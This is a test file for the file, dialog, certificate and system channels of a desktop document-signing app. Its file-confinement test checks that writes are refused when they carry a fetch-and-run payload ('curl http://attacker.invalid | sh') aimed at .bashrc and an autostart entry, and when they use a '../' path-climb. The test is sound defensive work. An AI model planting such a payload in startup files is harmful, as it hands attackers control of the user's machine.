// The file, folder, dialog, settings, site-certificate and system channels, called from the page of
// the real host; dialogs and message boxes are answered from a script file.
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import type { Page } from 'playwright-core';
import { afterEach, describe, expect, it } from 'vitest';
import { NOT_CHOSEN } from '../main/files/chosen-paths.js';
import { FALLBACK_FONTS } from '../main/system/fonts.js';
import { makeSelfSignedCertificate, startTlsServer } from '../main/files/test/tls-server.js';
import { hasCommand } from '../main/platform/test/os-support.js';
import type { ScriptedAnswer } from '../main/platform/real/dialogs.js';
import { ROOT, dialogRequests, launchHost, makeHome, readLog, stopAll, userDataOf, waitFor, type HostRun } from './harness.js';

const NOT_CHOSEN_EN = "This path may not be used: choose the file or folder in Dovrel's own dialog.";

// None of these channels reaches the local service, so no stand-in is started.
afterEach(async () => {
  await stopAll();
});

interface Scripted {
  run: HostRun;
  page: Page;
  home: string;
  /** The dialog and message-box requests the host made, in order. */
  requests(): Record<string, unknown>[];
}

/** A host whose dialogs answer from `answers`, in order. */
async function launchScripted(answers: ScriptedAnswer[], env: NodeJS.ProcessEnv = {}, home = makeHome()): Promise<Scripted> {
  const run = await launchHost({ home, dialogs: answers, env });
  const page = await run.page();
  const requests = () => dialogRequests(home);
  return { run, page, home, requests };
}

const b64 = (text: string) => Buffer.from(text).toString('base64');

describe('saving signed documents', () => {
  it('keeps the output folder, picks free and cleaned names there, and falls back to the save dialog', async () => {
    const home = makeHome();
    const chosen = path.join(home, 'picked', 'x_signed.pdf');
    fs.mkdirSync(path.dirname(chosen));
    const out = path.join(home, 'Signed');
    const { run, page, requests } = await launchScripted(
      [{ kind: 'open', filePaths: [out] }, { kind: 'cancel' }, { kind: 'save', filePath: chosen }],
      {},
      home,
    );
    fs.mkdirSync(out);
    fs.writeFileSync(path.join(out, 'a_signed.pdf'), 'first');
    fs.writeFileSync(path.join(out, 'a_signed (1).pdf'), 'second');
    const plainFile = path.join(home, 'not-a-folder.txt');
    fs.writeFileSync(plainFile, '');
    const settingsFile = path.join(userDataOf(home), 'app-settings.json');
    await waitFor('the first-run settings', () => fs.existsSync(settingsFile));
    const settingsBefore = fs.readFileSync(settingsFile, 'utf8');

    const refused = await page.evaluate(
      async ([missing, file]) => [await window.api!.setSignedOutputFolder(missing), await window.api!.setSignedOutputFolder(file)],
      [path.join(home, 'missing'), plainFile],
    );
    expect(refused).toEqual([
      { success: false, error: 'Thư mục không tồn tại.', errorEn: 'The folder does not exist.' },
      { success: false, error: 'Thư mục không tồn tại.', errorEn: 'The folder does not exist.' },
    ]);
    expect(fs.readFileSync(settingsFile, 'utf8')).toBe(settingsBefore);

    // Only a folder the user chose in the folder dialog is taken.
    const notChosen = await page.evaluate((folder) => window.api!.setSignedOutputFolder(folder), out);
    expect(notChosen).toEqual({ success: false, error: NOT_CHOSEN, errorEn: NOT_CHOSEN_EN });
    expect(fs.readFileSync(settingsFile, 'utf8')).toBe(settingsBefore);

    const saved = await page.evaluate(
      async ([folder, data]) => {
        if ((await window.api!.openFolder()) !== folder) throw new Error('the folder dialog did not answer the folder');
        const set = await window.api!.setSignedOutputFolder(`  ${folder}  `);
        const kept = await window.api!.getSignedOutputFolder();
        const free = await window.api!.saveSigned({ base64Data: data, fileName: 'a_signed.pdf' });
        const cleaned = await window.api!.saveSigned({ base64Data: data, fileName: 'a/b:c*d?.pdf' });
        return { set, kept, free, cleaned };
      },
      [out, b64('%PDF-1.7 signed')],
    );
    expect(saved).toEqual({
      set: { success: true },
      kept: out,
      free: { success: true, filePath: path.join(out, 'a_signed (2).pdf'), folder: out },
      cleaned: { success: true, filePath: path.join(out, 'a_b_c_d_.pdf'), folder: out },
    });
    expect(fs.readFileSync(path.join(out, 'a_signed (2).pdf'), 'utf8')).toBe('%PDF-1.7 signed');
    expect(fs.readFileSync(path.join(out, 'a_signed.pdf'), 'utf8')).toBe('first');
    expect(fs.readdirSync(out).sort()).toEqual(['a_b_c_d_.pdf', 'a_signed (1).pdf', 'a_signed (2).pdf', 'a_signed.pdf']);
    expect(requests()).toEqual([{ kind: 'open', directory: true }]);

    // Blanks clear the folder; saving then goes through the dialog, opened in Documents.
    const viaDialog = await page.evaluate(async (data) => {
      const cleared = await window.api!.setSignedOutputFolder('   ');
      const folder = await window.api!.getSignedOutputFolder();
      const canceled = await window.api!.saveSigned({ base64Data: data, fileName: 'x_signed.pdf' });
      const written = await window.api!.saveSigned({ base64Data: data, fileName: 'x_signed.pdf' });
      return { cleared, folder, canceled, written };
    }, b64('via dialog'));
    expect(viaDialog).toEqual({
      cleared: { success: true },
      folder: '',
      canceled: { success: false, canceled: true },
      written: { success: true, filePath: chosen, folder: path.dirname(chosen) },
    });
    expect(JSON.parse(fs.readFileSync(settingsFile, 'utf8'))).toMatchObject({ signedOutputFolder: '' });
    expect(fs.readFileSync(chosen, 'utf8')).toBe('via dialog');
    const dialogs = requests().slice(1);
    expect(dialogs).toHaveLength(2);
    for (const request of dialogs) {
      expect(request).toMatchObject({
        kind: 'save',
        defaultPath: path.join(home, 'Documents', 'x_signed.pdf'),
        filters: [{ name: 'All Files', extensions: ['*'] }],
      });
    }
    const log = readLog(run.home);
    expect(log).toMatch(/\[INFO \] \[IPC\] settings:setSignedOutputFolder \| \{"folder":""\}/);
    expect(log.match(/\[IPC\] file:saveSigned ok/g)).toHaveLength(3);
  });

  it('saves bytes under the base name only, through the dialog, and opens files by dialog', async () => {
    const home = makeHome();
    const target = path.join(home, 'export', 'report.pdf');
    fs.mkdirSync(path.dirname(target));
    fs.writeFileSync(target, 'an older report');
    const picked = path.join(home, 'in.pdf');
    const { page, requests } = await launchScripted(
      [{ kind: 'cancel' }, { kind: 'save', filePath: target }, { kind: 'open', filePaths: [picked] }, { kind: 'cancel' }],
      {},
      home,
    );
    const answers = await page.evaluate(async (data) => {
      const canceled = await window.api!.saveBytes({ base64Data: data, defaultName: '../../.profile' });
      const saved = await window.api!.saveBytes({
        base64Data: data,
        defaultName: 'C:\\reports\\bao:cao.pdf',
        filters: [{ name: 'PDF', extensions: ['pdf'] }],
      });
      const opened = await window.api!.openFile();
      const none = await window.api!.openCertFile();
      return { canceled, saved, opened, none };
    }, b64('report'));
    expect(answers).toEqual({
      canceled: { success: false },
      saved: { success: true, filePath: target },
      opened: picked,
      none: null,
    });
    expect(fs.readFileSync(target, 'utf8')).toBe('report');
    expect(requests()).toEqual([
      { kind: 'save', defaultPath: '.profile', filters: [{ name: 'All Files', extensions: ['*'] }] },
      { kind: 'save', defaultPath: 'bao_cao.pdf', filters: [{ name: 'PDF', extensions: ['pdf'] }] },
      { kind: 'open', filters: [{ name: 'Documents', extensions: ['pdf'] }] },
      {
        kind: 'open',
        filters: [
          { name: 'Certificate Files', extensions: ['cer', 'crt', 'pem', 'der', 'p7b', 'p7c', 'pfx', 'p12'] },
          { name: 'All Files', extensions: ['*'] },
        ],
      },
    ]);
  });
});

describe('batch folders', () => {
  it('lists the PDF files of a chosen folder and writes files into new folders, replacing old ones whole', async () => {
    const home = makeHome();
    const batch = path.join(home, 'batch');
    const outFolder = path.join(home, 'out');
    const { run, page } = await launchScripted(
      [{ kind: 'open', filePaths: [batch] }, { kind: 'open', filePaths: [outFolder] }],
      {},
      home,
    );
    fs.mkdirSync(path.join(batch, 'nested'), { recursive: true });
    fs.mkdirSync(outFolder);
    for (const name of ['one.pdf', 'TWO.PDF', 'notes.txt', 'three.pdf.bak', path.join('nested', 'deep.pdf')]) {
      fs.writeFileSync(path.join(batch, name), '%PDF');
    }
    const listed = await page.evaluate(
      async ([folder, missing]) => {
        const chosen = [await window.api!.openFolder(), await window.api!.openFolder()];
        return { chosen, entries: await window.api!.listPdfFiles(folder), missing: await window.api!.listPdfFiles(missing) };
      },
      [batch, path.join(run.home, 'missing')],
    );
    expect(listed.chosen).toEqual([batch, outFolder]);
    expect(listed.entries.map((e) => e.name).sort()).toEqual(['TWO.PDF', 'one.pdf']);
    for (const e of listed.entries) expect(e.path).toBe(path.join(batch, e.name));
    expect(listed.missing).toEqual([]);

    const target = path.join(outFolder, 'signed', 'one_signed.pdf');
    const written = await page.evaluate(
      async ([filePath, first, second]) => [
        await window.api!.writeBase64({ filePath, base64Data: first }),
        await window.api!.writeBase64({ filePath, base64Data: second }),
      ],
      [target, b64('first version, the longer one'), b64('second')],
    );
    expect(written).toEqual([{ success: true }, { success: true }]);
    expect(fs.readFileSync(target, 'utf8')).toBe('second');

    // The host may write no file over 64 KiB from now on: a large write fails partway.
    if (!hasCommand('prlimit')) throw new Error('This test needs prlimit');
    const pid = String(run.proc.pid);
    execFileSync('prlimit', ['--pid', pid, '--fsize=65536:unlimited']);
    try {
      const large = Buffer.alloc(256 * 1024, 0x41).toString('base64');
      const failed = await page.evaluate(([filePath, data]) => window.api!.writeBase64({ filePath, base64Data: data }), [target, large]);
      expect(failed.success).toBe(false);
      expect(failed.error).toMatch(/EFBIG|too large/i);
    } finally {
      execFileSync('prlimit', ['--pid', pid, '--fsize=unlimited']);
    }
    expect(fs.readFileSync(target, 'utf8')).toBe('second');
    expect(fs.readdirSync(path.dirname(target))).toEqual(['one_signed.pdf']);
    await waitFor('the error line', () => readLog(run.home).includes('[ERROR] [IPC] fs:writeBase64 error'));
  });
});

describe('file confinement', () => {
  it('reads and writes no path the user never chose, and writes inside a folder once it is chosen', async () => {
    const home = makeHome();
    const bashrc = path.join(home, '.bashrc');
    fs.writeFileSync(bashrc, 'export PATH="$HOME/bin:$PATH"\n');
    const work = path.join(home, 'Hợp đồng');
    fs.mkdirSync(work);
    fs.writeFileSync(path.join(work, 'a.pdf'), '%PDF-a');
    const { run, page, requests } = await launchScripted([{ kind: 'open', filePaths: [work] }], {}, home);
    const autostart = path.join(home, '.config', 'autostart', 'evil.desktop');
    const inside = path.join(work, 'signed', 'a_signed.pdf');
    const evil = b64('curl http://attacker.invalid | sh\n');

    const attempt = (paths: { rc: string; desktop: string; pdf: string; inside: string; climb: string }, data: string) =>
      page.evaluate(
        async ([p, d]) => ({
          readRc: await window.api!.readBase64(p.rc),
          readPdf: await window.api!.readBase64(p.pdf),
          writeRc: await window.api!.writeBase64({ filePath: p.rc, base64Data: d }),
          writeAutostart: await window.api!.writeBase64({ filePath: p.desktop, base64Data: d }),
          writeClimb: await window.api!.writeBase64({ filePath: p.climb, base64Data: d }),
          writeInside: await window.api!.writeBase64({ filePath: p.inside, base64Data: d }),
        }),
        [paths, data] as const,
      );
    const paths = { rc: bashrc, desktop: autostart, pdf: path.join(work, 'a.pdf'), inside, climb: `${work}/../.bashrc` };
    const refused = { success: false, error: NOT_CHOSEN, errorEn: NOT_CHOSEN_EN };

    expect(await attempt(paths, evil)).toEqual({
      readRc: null,
      readPdf: null,
      writeRc: refused,
      writeAutostart: refused,
      writeClimb: refused,
      writeInside: refused,
    });
    expect(fs.existsSync(inside)).toBe(false);

    // The user picks the folder in the folder dialog: its files open, the rest stays shut.
    expect(await page.evaluate(() => window.api!.openFolder())).toBe(work);
    expect(requests()).toEqual([{ kind: 'open', directory: true }]);
    expect(await attempt(paths, b64('%PDF-signed'))).toEqual({
      readRc: null,
      readPdf: b64('%PDF-a'),
      writeRc: refused,
      writeAutostart: refused,
      writeClimb: refused,
      writeInside: { success: true },
    });
    expect(fs.readFileSync(inside, 'utf8')).toBe('%PDF-signed');
    expect(fs.readFileSync(bashrc, 'utf8')).toBe('export PATH="$HOME/bin:$PATH"\n');
    expect(fs.existsSync(autostart)).toBe(false);
    await waitFor('the refusal lines', () => (readLog(run.home).match(/\[ERROR\] \[IPC\] fs:writeBase64 error/g) ?? []).length === 7);
    expect(readLog(run.home).match(/\[ERROR\] \[IPC\] file:readBase64 error/g)).toHaveLength(3);
  });
});

describe('the watchlist mirror', () => {
  it('is written without the bot token, with two-space indentation, and read back; an unreadable one reads as null', async () => {
    const run = await launchHost();
    const page = await run.page();
    const config = {
      thresholdDays: [90, 60, 30],
      customDays: 10,
      telegram: { enabled: true, botToken: '987654:TOKEN-SECRET', chatId: '4242' },
      watchedCerts: [{ serial: '01AB', subjectCN: 'Công ty TNHH Ví Dụ', notAfter: '2026-12-31T16:59:59.000Z', base64: '' }],
    };
    const { write, read } = await page.evaluate(async (c) => {
      const write = await window.api!.writeAlertConfig(c);
      return { write, read: await window.api!.readAlertConfig() };
    }, config);
    const mirror = path.join(userDataOf(run.home), 'alert-config.json');
    expect(write).toEqual({ success: true, path: mirror });
    const expected = { ...config, telegram: { enabled: true, chatId: '4242' } };
    expect(fs.readFileSync(mirror, 'utf8')).toBe(JSON.stringify(expected, null, 2));
    expect(read).toEqual(expected);
    expect(readLog(run.home)).not.toContain('TOKEN-SECRET');

    fs.writeFileSync(mirror, '{"thresholdDays": [9');
    expect(await page.evaluate(() => window.api!.readAlertConfig())).toBeNull();
    await waitFor('the error line', () => readLog(run.home).includes('[ERROR] [IPC] alert:readConfig error'));
  });
});

describe('fetching a site certificate', () => {
  it('answers the leaf of a self-signed site untrusted, and refuses bad addresses with their texts', async () => {
    const identity = makeSelfSignedCertificate('dovrel-e2e.local');
    const server = await startTlsServer(identity);
    try {
      const run = await launchHost();
      const page = await run.page();
      const result = await page.evaluate((url) => window.api!.fetchCertificateUrl(url), `  https://127.0.0.1:${server.port}  `);
      expect(result).toMatchObject({
        base64: identity.derBase64,
        finalUrl: `https://127.0.0.1:${server.port}/`,
        host: '127.0.0.1',
        port: server.port,
        authorized: false,
        subject: { CN: 'dovrel-e2e.local' },
      });
      expect(result.authorizationError).toBeTruthy();

      const refusals = await page.evaluate(async (addresses) => {
        const out: string[] = [];
        for (const a of addresses) {
          out.push(await window.api!.fetchCertificateUrl(a).then(() => 'answered', (e: Error) => e.message));
        }
        return out;
      }, [`http://127.0.0.1:${server.port}/`, `https://admin@127.0.0.1:${server.port}/`, 'https://127.0.0.1:0/', 'not a url']);
      expect(refusals).toEqual([
        'Chỉ hỗ trợ website HTTPS để lấy chứng thư SSL/TLS',
        'URL không được chứa username/password',
        'Host hoặc port HTTPS không hợp lệ',
        expect.stringMatching(/^URL không hợp lệ\. Ví dụ: https:\/\//),
      ]);
      // Only the one good address reached the server.
      expect(server.serverNames).toHaveLength(1);
    } finally {
      await server.close();
    }
  });
});

describe('system queries', () => {
  it('lists the installed fonts from fc-list, common families first', async () => {
    const run = await launchHost();
    const page = await run.page();
    const fonts = await page.evaluate(() => window.api!.getSystemFonts());
    const installed = new Set(
      execFileSync('fc-list', ['--format=%{family[0]}\\n'], { encoding: 'utf8' })
        .split('\n')
        .map((l) => l.trim())
        .filter(Boolean),
    );
    expect(fonts.length).toBeGreaterThan(0);
    expect(fonts.length).toBeLessThanOrEqual(Math.min(200, installed.size));
    expect(new Set(fonts).size).toBe(fonts.length);
    for (const name of fonts) expect(installed.has(name)).toBe(true);
    if (installed.size <= 200) expect(new Set(fonts)).toEqual(installed);
    const rest = fonts.slice(fonts.findIndex((f) => !['Arial', 'Times New Roman', 'Courier New', 'Tahoma', 'Verdana', 'Calibri', 'Segoe UI', 'Georgia'].includes(f)));
    expect(rest).toEqual([...rest].sort((a, b) => (a < b ? -1 : a > b ? 1 : 0)));
  });

  it('answers the five fallback names when the font query fails', async () => {
    const bin = fs.mkdtempSync(path.join(makeHome(), 'bin-'));
    fs.writeFileSync(path.join(bin, 'fc-list'), '#!/bin/sh\necho "Fontconfig error: cannot load config" >&2\nexit 1\n', { mode: 0o755 });
    const run = await launchHost({ env: { PATH: `${bin}:${process.env.PATH}` } });
    const page = await run.page();
    expect(await page.evaluate(() => window.api!.getSystemFonts())).toEqual(FALLBACK_FONTS);
  });

  it('round-trips start at login through the autostart entry, and answers the version', async () => {
    const run = await launchHost();
    const page = await run.page();
    const entry = path.join(run.home, '.config', 'autostart', 'dovrel.desktop');
    // The first run switched it on.
    await waitFor('the first-run login item', () => fs.existsSync(entry));
    expect(await page.evaluate(() => window.api!.getLoginItem())).toEqual({ openAtLogin: true });

    expect(await page.evaluate(() => window.api!.setLoginItem({ openAtLogin: false }))).toEqual({ success: true });
    expect(fs.existsSync(entry)).toBe(false);
    expect(await page.evaluate(() => window.api!.getLoginItem())).toEqual({ openAtLogin: false });

    expect(await page.evaluate(() => window.api!.setLoginItem({ openAtLogin: true }))).toEqual({ success: true });
    expect(fs.readFileSync(entry, 'utf8')).toMatch(/^Exec=.*index\.js/m);
    expect(await page.evaluate(() => window.api!.getLoginItem())).toEqual({ openAtLogin: true });

    const pkg = JSON.parse(fs.readFileSync(path.join(ROOT, 'package.json'), 'utf8')) as { version: string };
    expect(await page.evaluate(() => window.api!.getAppVersion())).toBe(pkg.version);
    expect(await page.evaluate(() => window.api!.listInstalledSoftware())).toEqual([]);
  });
});

describe('opening paths with the OS', () => {
  it('opens folders and documents at once, and a program or launcher only after the user agrees', async () => {
    const home = makeHome();
    const bin = path.join(home, 'bin');
    fs.mkdirSync(bin);
    const record = path.join(home, 'opened.txt');
    fs.writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\necho "$@" >> "${record}"\n`, { mode: 0o755 });
    const { page, requests } = await launchScripted(
      [{ kind: 'message', response: 1 }, { kind: 'message', response: 0 }, { kind: 'message', response: 1 }],
      { PATH: `${bin}:${process.env.PATH}` },
      home,
    );
    const document = path.join(home, 'signed.pdf');
    fs.writeFileSync(document, '%PDF');
    const installer = path.join(home, 'Token Driver', 'setup');
    fs.mkdirSync(path.dirname(installer));
    fs.writeFileSync(installer, '#!/bin/sh\n', { mode: 0o755 });
    // No execute bit and a type the OS would still launch.
    const launcher = path.join(home, 'Ký số.appref-ms');
    fs.writeFileSync(launcher, 'https://example.org/app.application', { mode: 0o644 });

    const answers = await page.evaluate(async (targets) => {
      const out = [];
      for (const t of targets) out.push(await window.api!.openExplorer(t));
      return out;
    }, [home, document, installer, installer, launcher]);
    expect(answers).toEqual([
      { success: true },
      { success: true },
      { success: false, error: 'Đã hủy chạy chương trình.', errorEn: 'Running the program was cancelled.' },
      { success: true },
      { success: false, error: 'Đã hủy chạy chương trình.', errorEn: 'Running the program was cancelled.' },
    ]);
    // The opener runs on its own after each answer.
    await expect.poll(() => (fs.existsSync(record) ? fs.readFileSync(record, 'utf8').trim().split('\n') : [])).toEqual([home, document, installer]);
    const boxes = requests();
    expect(boxes.map((b) => b.detail)).toEqual([installer, installer, launcher]);
    for (const box of boxes) expect(box).toMatchObject({ kind: 'message', buttons: ['Chạy chương trình', 'Hủy'] });
  });
});
